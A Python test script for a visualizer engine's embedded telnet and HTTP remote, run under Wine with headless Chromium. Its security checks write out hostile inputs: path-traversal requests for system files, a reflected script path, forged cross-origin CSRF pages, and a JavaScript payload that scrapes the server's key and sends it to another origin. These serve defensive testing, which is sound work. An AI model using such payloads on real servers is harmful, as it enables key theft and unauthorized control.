#!/usr/bin/env python3
"""The server of the real engine, under Wine through vis-host, with
"network/enabled" 1 and a port of its own: telnet lines and the log on telnet,
requests and their edge cases, a query on the lock, thumbnails, and the web
remote loaded by a real browser (headless chromium) whose rendered page names
the current scene.

remote_check.py --emulator 'HARNESS|ARGS' --vis-host EXE --install TREE --work DIR
"""

import argparse
import html
import http.server
import os
import re
import shutil
import signal
import socket
import subprocess
import sys
import threading
import time

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import zeltnet  # noqa: E402

failures = []


def check(ok, what, detail=""):
    print(("ok   " if ok else "FAIL ") + what + ("" if ok or not detail else "\n     " + str(detail)[:1500]))
    if not ok:
        failures.append(what)


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("--emulator", required=True, help="the Wine harness and its arguments, '|' between them")
    ap.add_argument("--vis-host", required=True)
    ap.add_argument("--install", required=True, help="the build's installation tree")
    ap.add_argument("--work", required=True)
    ap.add_argument("--screenshot", help="also save a picture of the remote (PNG) here, with a thumbnail of "
                    "every scene taken first")
    ap.add_argument("--picture-scene", default="neon_tunnel", help="the scene on screen in the picture")
    ap.add_argument("--window-size", default="420,860", help="the browser's size for the picture")
    args = ap.parse_args()

    wine = zeltnet.Wine([a for a in args.emulator.split("|") if a])
    port = zeltnet.free_port()
    prefs = {
        "network/enabled": "1",
        "network/port": str(port),
        "sys/log": "1",
        "sys/scene/count": "1",
        "sys/scene/0": "",
        "key/ZELT_START+": "setlock([1])",
    }
    if args.screenshot:
        prefs.update({"network/thumbx": "160", "network/thumby": "120"})
    inst = zeltnet.make_installation(args.install, args.work, prefs)
    webroot_name = zeltnet.wine_path(os.path.join(inst, "data", "webroot"))
    print("installation %s, port %d" % (inst, port))
    engine = zeltnet.Engine(wine, args.vis_host, inst, port, seconds=300)
    try:
        engine.wait_listening()
        exercise(engine, port, webroot_name, args)
    finally:
        engine.quit(port)
        code = engine.stop()
    check(code == 0 and "vis-host: stopping: the player was asked to quit" in engine.host_output(),
          "winamp_cmd([40001]) ends the player's run normally", engine.host_output())
    log = engine.log()
    check(re.search(r"\]Zelt:\d+>Kill Network\n\]Zelt:\d+>Kill Script\n", log) is not None,
          "the server is killed first, right before the interpreter", log[-3000:])
    check("END [Zelt PROPERLY TERMINATED]" in log, "the engine ends properly")
    if failures:
        print("\n%d check(s) failed: %s" % (len(failures), "; ".join(failures)))
        return 1
    print("\nall checks passed")
    return 0


def exercise(engine, port, webroot, args):
    # --- telnet ---
    t = zeltnet.Telnet(port)
    t.send("Zelt remote check\r\n")
    check(t.read_until("\r\n") == "Welcome to Zelt Telnet\r\n", "telnet greets a first line beginning with Zelt")
    _, value = t.run("getlock()")
    check(value == "1", "telnet answers getlock() (the start binding locked)", value)
    logs, value = t.run("print([hello remote])")
    check(value == "ok" and any(re.match(r"\]\w+:\d+>script => \[hello remote\]$", l) for l in logs),
          "a script's own log line reaches telnet before its value", (logs, value))
    logs, value = t.run("nosuch([1])")
    check(value == "?" and any(l.startswith("?") and l.endswith(">SCRIPT ERROR : COMMAND NOT FOUND [nosuch]")
                               for l in logs)
          and any(l.endswith(">SCRIPT ERROR : NULL RETURNED [nosuch(1)]") for l in logs),
          "the interpreter's warnings reach telnet, then ?", (logs, value))
    _, name = t.run("getinf(getcurrentscene(),[name])")
    _, file = t.run("getinf(getcurrentscene(),[file])")
    check(name not in ("", "?") and file not in ("", "?"), "a scene is on screen", (name, file))

    # --- log lines of other work reach the console as they are written ---
    status, headers, body = zeltnet.get(port, "/index.html")
    seen = t.read_until("Socket Closing\r\n", timeout=10)
    check(re.search(r"\]Network:\d+>Socket Connected\r\n", seen) is not None
          and re.search(r"\]Network:\d+>text \[[^\]]*index\.html\]\r\n", seen) is not None,
          "a request's log lines are broadcast to telnet", seen)

    # --- the remote page ---
    check(status == "HTTP/1.0 200 OK", "GET /index.html answers 200", status)
    check(headers.get("content-type") == "text/html" and headers.get("cache-control") == "no-store"
          and headers.get("server") == "Zelt Embedded Server", "a text page's headers", headers)
    page = body.decode("utf-8", "replace")
    check('<h1 id="scene-name">%s</h1>' % name in page, "the page names the current scene", page[:3000])
    check('data-lock="1"' in page and "### " not in page, "script lines are replaced by their values")
    check(page.count('<li') >= 3 and "do=scene&amp;key=" in page and 'name="w"' in page,
          "the page lists the scenes with their weights")

    # --- the server's key: in every action link and form of the page ---
    keys = set(re.findall(r"key=([0-9a-f]*)", page)) | set(re.findall(r'name="key" value="([0-9a-f]*)"', page))
    key = next(iter(keys)) if len(keys) == 1 else ""
    _, value = t.run("get([httpkey])")
    check(len(key) == 32 and value == key, "the page carries one key of 32 hexadecimal digits, the server's",
          (keys, value))
    actions = re.findall(r'href="([^"]*\?[^"]*)"', page)
    check(len(actions) >= 8 and all("key=" + key in a for a in actions), "every action link carries the key", actions)
    forms = re.findall(r"<form.*?</form>", page, re.S)
    check(forms and all('name="key" value="%s"' % key in f for f in forms), "every form carries the key", forms[:2])

    # --- a query on the lock: the page's own links act, forged ones do not ---
    lock_link = lambda text: html.unescape(re.search(r'href="([^"]*do=lock[^"]*)"', text).group(1))
    zeltnet.get(port, "/" + lock_link(page))
    _, value = t.run("getlock()")
    check(value == "0", "the page's Unlock link unlocks", value)
    zeltnet.get(port, "/" + lock_link(zeltnet.get(port, "/index.html")[2].decode("utf-8", "replace")))
    _, value = t.run("getlock()")
    check(value == "1", "the page's Lock link locks again", value)
    for forged in ("do=lock&v=0", "do=lock&v=0&key=", "do=lock&v=0&key=" + key[:16],
                   "do=lock&v=0&key=" + key[:-1] + ("0" if key[-1:] != "0" else "1")):
        status, _, body = zeltnet.get(port, "/index.html?" + forged)
        logs, value = t.run("getlock()")
        check(value == "1" and status == "HTTP/1.0 200 OK" and '<h1 id="scene-name">' in body.decode("utf-8", "replace")
              and any(l.endswith(">NETWORK ERROR : QUERY WITHOUT KEY IGNORED [/index.html]") for l in logs),
              "a query %s is served, with a warning, but does not act" % forged, (status, value, logs))

    # --- query variables ---
    zeltnet.get(port, "/x.html?name=A%20B&flag&key=" + key)
    _, value = t.run("get([http_name])")
    check(value == "A B", "the query sets http_name decoded", value)
    _, value = t.run("get([httprequest])")
    check(value == "name=A%20B&flag&key=" + key, "httprequest holds the whole undecoded query", value)
    zeltnet.get(port, "/x.html?name=C")
    _, value = t.run("strcat(get([http_name]),[/],get([httprequest]))")
    check(value == "/", "a query without the key sets no variable", value)

    # --- weights, the console page ---
    status, _, body = zeltnet.get(port, "/console.html?line=strcat(%5Ba%5D,%5B%3Cb%3E%5D)&key=" + key)
    check("<pre class=\"value\" id=\"value\">a&lt;b></pre>" in body.decode(), "the console page runs a line and shows "
          "its value", body[-800:])
    status, _, body = zeltnet.get(port, "/console.html?line=setlock(%5B0%5D)")
    _, value = t.run("getlock()")
    check(value == "1" and 'id="value"' not in body.decode() and 'name="key" value="%s"' % key in body.decode(),
          "the console page without the key runs nothing", (value, body[-800:]))
    _, index = t.run("getcurrentscene()")
    zeltnet.get(port, "/index.html?do=weight&i=%s&w=33&key=%s" % (index, key))
    _, value = t.run("getpref(getcurrentscene())")
    check(value == "33.", "a weight form sets the scene's weight", value)

    # --- thumbnails ---
    value = zeltnet.get(port, "/index.html?do=thumb&key=" + key)[0]
    time.sleep(1.5)
    status, headers, body = zeltnet.get(port, "/scene/%s.jpg" % file)
    check(status == "HTTP/1.0 200 OK" and headers.get("content-type") == "image/jpeg" and body[:2] == b"\xff\xd8",
          "do=thumb takes the scene's thumbnail (miniscreenshot), served as a JPEG", (value, status, headers, body[:16]))

    # --- edge cases against the engine ---
    root = webroot
    # Error answers are a fixed text: nothing of the request (nor the
    # installation's path) comes back.
    table = [
        ("/", "HTTP/1.0 200 OK", None),
        ("/?a=1", "HTTP/1.0 404 Not Found", "FILE NOT FOUND"),
        ("/a/../b.html", "HTTP/1.0 404 Not Found", "FILE NOT FOUND"),
        ("/CON", "HTTP/1.0 404 Not Found", "FILE NOT FOUND"),
        ("/%3Cscript%3Ealert(1)%3C/script%3E.html", "HTTP/1.0 404 Not Found", "FILE NOT FOUND"),
        ("/index.html.", "HTTP/1.0 404 Not Found", "FILE NOT FOUND"),
        ("/com%C2%B9", "HTTP/1.0 404 Not Found", "FILE NOT FOUND"),
        ("/scene/aux.jpg", "HTTP/1.0 404 Not Found", None),
        ("/..%5c..%5cprefs.txt", "HTTP/1.0 404 Not Found", None),
        ("/%2e%2e/prefs.txt", "HTTP/1.0 404 Not Found", None),
        ("/c:/windows/win.ini", "HTTP/1.0 404 Not Found", None),
        ("/style.css", "HTTP/1.0 200 OK", None),
    ]
    for path, want_status, want_body in table:
        status, headers, body = zeltnet.get(port, path)
        ok = status == want_status and (want_body is None or body.decode("latin-1") == want_body)
        check(ok, "GET %s -> %s" % (path, want_status), (status, body[:300]))
        check(b"sys/" not in body and b"ZELT_VERSION" not in body, "GET %s serves nothing outside the web root" % path)
        if want_status != "HTTP/1.0 200 OK":
            check(headers.get("content-type") == "text/plain" and headers.get("x-content-type-options") == "nosniff",
                  "GET %s is answered in plain text, nosniff" % path, headers)
    status, headers, _ = zeltnet.get(port, "/style.css")
    check(headers.get("content-type") == "text/css" and "cache-control" not in headers, "a style sheet's headers",
          headers)
    status, headers, _ = zeltnet.get(port, "/index.html")
    check(headers.get("content-security-policy") == "default-src 'self'; frame-ancestors 'none'"
          and headers.get("x-frame-options") == "DENY" and headers.get("referrer-policy") == "no-referrer"
          and headers.get("x-content-type-options") == "nosniff", "a text page forbids framing and other origins",
          headers)
    for host, want in (("127.0.0.1:%d" % port, b"HTTP/1.0 200 OK"), ("localhost", b"HTTP/1.0 200 OK"),
                       ("evil.example:%d" % port, b"HTTP/1.0 403 Forbidden")):
        got = zeltnet.http(port, "GET /index.html HTTP/1.1\r\nHost: %s\r\n\r\n" % host)
        check(got.startswith(want) and (want.endswith(b"OK") or key.encode() not in got),
              "Host %s -> %s" % (host, want.decode()), got[:300])

    two = zeltnet.http(port, "GET /style.css HTTP/1.0\r\nGET /index.html HTTP/1.0\r\n\r\n")
    check(two.count(b"HTTP/1.0") == 1 and b"text/css" in two, "two requests' lines: only the first is answered")

    for first in (b"HELLO\r\n", b"POST / HTTP/1.1\r\n", b"Zelt / HTTP/1.1\r\n"):
        other = socket.create_connection(("127.0.0.1", port), timeout=5)
        other.sendall(first + b"getlock()\r\n")
        other.settimeout(5)
        try:
            got = other.recv(100)
        except socket.timeout:
            got = None
        check(got == b"", "a first line %r gets nothing and the connection is closed" % first, got)
        other.close()

    # --- a real browser ---
    browser = shutil.which("chromium") or shutil.which("chromium-browser")
    check(browser is not None, "headless chromium is installed (scripts/bootstrap)")
    if browser:
        dom = run_browser(browser, ["--dump-dom"], port, args.work)
        check('<h1 id="scene-name">%s</h1>' % name in dom, "chromium's rendered page names the current scene",
              dom[:2000])
        check('id="lock-state" data-lock="1"' in dom, "chromium's page shows the lock", dom[:2000])
        browser_lock(t, browser, port, args.work, dom)
        browser_attacks(t, browser, port, args.work)
        if args.screenshot:
            snap_every_scene(t, args.picture_scene)
            run_browser(browser, ["--screenshot=" + os.path.abspath(args.screenshot), "--window-size=%s" % args.window_size,
                                  "--hide-scrollbars"], port, args.work)
    remote_actions(t, port, key)
    t.close()


def browser_lock(t, browser, port, work, dom):
    """In chromium: the Unlock link of the rendered remote unlocks; a page of
    another origin that points an image and a form at the server does not."""
    match = re.search(r'href="([^"]*do=lock[^"]*)"', dom)
    check(match is not None, "chromium's page has a lock link", dom[:2000])
    if not match:
        return
    url = "http://127.0.0.1:%d/%s" % (port, html.unescape(match.group(1)))
    run_browser(browser, [], port, work, url)
    _, value = t.run("getlock()")
    check(value == "0", "chromium following the remote's Unlock link unlocks", (url, value))
    t.run("setlock([1])")

    forged = "http://127.0.0.1:%d/index.html?do=lock&v=0" % port
    page = ('<!DOCTYPE html><html><body><img src="%s"><img src="http://127.0.0.1:%d/console.html?line=setlock(%%5B0%%5D)">'
            '<iframe src="%s"></iframe></body></html>' % (forged, port, forged)).encode()

    class Other(http.server.BaseHTTPRequestHandler):
        def do_GET(self):
            self.send_response(200)
            self.send_header("Content-Type", "text/html")
            self.end_headers()
            self.wfile.write(page)

        def log_message(self, *a):
            pass

    other = http.server.HTTPServer(("127.0.0.1", zeltnet.free_port()), Other)
    thread = threading.Thread(target=other.serve_forever, daemon=True)
    thread.start()
    try:
        run_browser(browser, [], port, work, "http://127.0.0.1:%d/" % other.server_address[1])
    finally:
        other.shutdown()
        other.server_close()
    logs, value = t.run("getlock()")
    warned = [l for l in logs if "QUERY WITHOUT KEY IGNORED" in l]
    check(value == "1" and any(l.endswith("[/index.html]") for l in warned)
          and any(l.endswith("[/console.html]") for l in warned),
          "chromium on a page of another origin sends the forged queries, and they do not act", (value, logs))


class Origin:
    """A small web server of another origin (127.0.0.2) serving fixed pages and
    recording every path asked of it."""

    def __init__(self, pages):
        asked = self.asked = []

        class Handler(http.server.BaseHTTPRequestHandler):
            def do_GET(self):
                asked.append(self.path)
                body = pages.get(self.path.split("?")[0], "").encode()
                self.send_response(200)
                self.send_header("Content-Type", "application/javascript" if self.path.endswith(".js")
                                 else "text/html")
                self.end_headers()
                self.wfile.write(body)

            def log_message(self, *a):
                pass

        self.server = http.server.HTTPServer(("127.0.0.2", zeltnet.free_port()), Handler)
        self.base = "http://127.0.0.2:%d" % self.server.server_address[1]
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    def close(self):
        self.server.shutdown()
        self.server.server_close()


def browser_attacks(t, browser, port, work):
    """Pages elsewhere that try what a hostile web site would: markup reflected
    into a 404 of the server's own origin, whose script reads the key and runs
    a console line; and a name pointed at this machine (DNS rebinding, here by
    chromium's resolver rules), whose pages would be of that name's origin.
    Neither may change the lock or learn the key."""
    t.run("setlock([1])")
    steal = ("fetch('/index.html').then(function(r){return r.text();}).then(function(p){"
             "var k=p.match(/key=([0-9a-f]{32})/)[1];"
             "new Image().src=ORIGIN+'/stolen?'+k;"
             "return fetch('/console.html?key='+k+'&line=setlock(%5B0%5D)');});")
    pages = {}
    origin = Origin(pages)
    pages["/x.js"] = steal.replace("ORIGIN", repr(origin.base))
    pages["/"] = ('<!DOCTYPE html><html><body><iframe src="http://127.0.0.1:%d/%%3Cscript%%20src=%s/x.js%%3E%%3C/script'
                  '%%3E.html"></iframe><img src="http://127.0.0.1:%d/console.html?line=setlock(%%5B0%%5D)"></body></html>'
                  % (port, origin.base.replace(":", "%3A").replace("/", "%2F"), port))
    try:
        run_browser(browser, [], port, work, origin.base + "/")
        rebound = run_browser(browser, ["--host-resolver-rules=MAP zelt-rebind.test 127.0.0.1", "--dump-dom"], port,
                              work, "http://zelt-rebind.test:%d/index.html" % port)
        run_browser(browser, ["--host-resolver-rules=MAP zelt-rebind.test 127.0.0.1"], port, work,
                    "http://zelt-rebind.test:%d/console.html?line=setlock(%%5B0%%5D)" % port)
    finally:
        origin.close()
    logs, value = t.run("getlock()")
    _, key = t.run("get([httpkey])")
    check(value == "1", "pages of another origin leave the lock as it was", (value, logs))
    check(not any(p.startswith("/stolen") for p in origin.asked) and "/x.js" not in origin.asked,
          "markup in a request path never runs as the server's page (the other origin's script is not fetched)",
          origin.asked)
    check("FORBIDDEN" in rebound and key not in rebound and "scene-name" not in rebound,
          "a rebound name is answered 403 without the key", rebound[:500])
    check(any("HOST REFUSED [zelt-rebind.test:%d]" % port in l for l in logs), "the refused Host is logged",
          logs)


def remote_actions(t, port, key):
    """The remote's buttons as plain links: overlays on and off, next and random."""
    _, overlay = t.run("find([type],[overlay])")
    zeltnet.get(port, "/index.html?do=overlay&i=%s&v=1&key=%s" % (overlay, key))
    _, on = t.run("findoverlay([%s])" % overlay)
    zeltnet.get(port, "/index.html?do=overlay&i=%s&v=0&key=%s" % (overlay, key))
    _, off = t.run("findoverlay([%s])" % overlay)
    check(on not in ("-1", "?") and off == "-1", "do=overlay switches an overlay on and off", (overlay, on, off))
    for action in ("next", "random"):
        _, before = t.run("getcurrentscene()")
        status, _, body = zeltnet.get(port, "/index.html?do=%s&key=%s" % (action, key))
        _, after = t.run("getcurrentscene()")
        _, kind = t.run("getinf(getcurrentscene(),[type])")
        check(status == "HTTP/1.0 200 OK" and after != before and kind == "scene",
              "do=%s changes to another scene" % action, (before, after, kind))
        time.sleep(2)
    _, count = t.run("getcount()")
    _, first = t.run("find([type],[scene])")
    zeltnet.get(port, "/index.html?do=scene&i=%s&key=%s" % (first, key))
    _, now = t.run("getcurrentscene()")
    check(now == first, "do=scene shows the chosen scene", (first, now, count))


def snap_every_scene(t, scene):
    """A thumbnail of every scene for the picture: each shown a while, then
    taken; the scene of the picture (its file name) comes last."""
    _, count = t.run("getcount()")
    _, current = t.run("getcurrentscene()")
    for i in range(int(count)):
        _, kind = t.run("getinf([%d],[type])" % i)
        if kind != "scene" or str(i) == current:
            continue
        t.run("changescene([%d],randomfade())" % i)
        time.sleep(4)
        t.run("miniscreenshot(getinf([%d],[file]))" % i)
    t.run("changescene(find([file],[%s]),randomfade())" % scene)
    time.sleep(4)
    t.run("miniscreenshot(getinf(getcurrentscene(),[file]))")
    time.sleep(1)


def run_browser(browser, extra, port, work, url=None):
    profile = os.path.join(work, "chromium-profile")
    cmd = [browser, "--headless", "--no-sandbox", "--disable-gpu", "--no-first-run", "--disable-extensions",
           "--disable-background-networking", "--disable-sync", "--user-data-dir=" + profile,
           "--virtual-time-budget=4000"] + extra + [url or "http://127.0.0.1:%d/index.html" % port]
    env = dict(os.environ, HOME=work)
    result = subprocess.run(cmd, stdout=subprocess.PIPE, stderr=subprocess.PIPE, text=True, errors="replace",
                            timeout=120, env=env, stdin=subprocess.DEVNULL)
    return result.stdout


if __name__ == "__main__":
    # A stop from outside (a time-out) still runs the clean-up: the registry entry goes back.
    signal.signal(signal.SIGTERM, lambda *_: sys.exit(1))
    sys.exit(main())
